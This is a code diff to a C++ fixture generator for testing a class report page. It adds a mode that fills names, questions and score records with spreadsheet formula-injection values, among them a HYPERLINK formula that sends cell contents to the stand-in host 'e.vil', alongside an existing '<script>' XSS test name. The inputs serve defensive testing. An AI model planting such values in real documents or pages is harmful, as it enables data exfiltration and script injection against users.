@@ -1,6 +1,9 @@
 // Makes the class folder the report page is tested and pictured with: three students (one
-// named as an attack on the page), two tests, completed and abandoned runs, and an answers
-// log with one damaged record. Usage: keldrix_report_fixture FOLDER
+// named as an attack on the page), two tests taken and one not, completed runs and runs left
+// early, and an answers log with one damaged record. Usage: keldrix_report_fixture FOLDER
+// With --formulas, a class folder whose every text is a formula for a spreadsheet instead:
+// the test's question and choices, the students' names, and forged score records' test names
+// and percentages (the spreadsheet check). Usage: keldrix_report_fixture --formulas FOLDER
 #include <cstring>
 #include <filesystem>
 #include <iostream>
@@ -41,17 +44,36 @@ const Question Pairs[] = {
     {"French for water", {"sel", "vin", "eau", "lait"}, '3'},
 };
 
+const Question Formulas[] = {
+    {"=HYPERLINK(\"http://e.vil/\"&A1,\"x\")", {"+1+1", "-1+2", "@SUM(1,2)", " =1+1"}, '1'},
+    {"\t=2+2", {"=A1", "'=3+3", "a", "b"}, '2'},
+};
+
+int FormulaFolder(const char* folder) {
+    ClassLogs logs;
+    logs.Test("EVIL", Test(Formulas));
+    for (const char* name : {"=1+1", " =1+1", "@SUM(1,1)", "-2+3", "+4+4"})
+        logs.Completed(name, "EVIL", {{1, 2, 2000}, {2, 1, 61000}}, {2026, 3, 2, 9, 0, 0});
+    logs.scores += ScoreRecordBytes("Forged", "=A1+1", "=1+1");
+    logs.scores += ScoreRecordBytes("=1+1", "-A1", "+1+1");
+    std::filesystem::create_directories(folder);
+    logs.Save(folder);
+    return 0;
+}
+
 } // namespace
 
 int main(int argc, char** argv) {
+    if (argc == 3 && std::strcmp(argv[1], "--formulas") == 0) return FormulaFolder(argv[2]);
     if (argc != 2) {
-        std::cerr << "usage: keldrix_report_fixture FOLDER\n";
+        std::cerr << "usage: keldrix_report_fixture [--formulas] FOLDER\n";
         return 2;
     }
     const std::string hostile = "<script>alert(1)</script>";
     ClassLogs logs;
     logs.Test("WORDS", Test(Words));
     logs.Test("PAIRS", Test(Pairs));
+    logs.Test("SPARE", Test(Pairs)); // a test nobody has taken yet
     logs.Completed("Anna B\xC3\xA9rard", "WORDS",
                    {{1, 1, 2100}, {2, 2, 1800}, {3, 1, 6400}, {4, 4, 3000}}, {2026, 3, 2, 9, 0, 0},
                    {2026, 3, 2, 9, 1, 12});
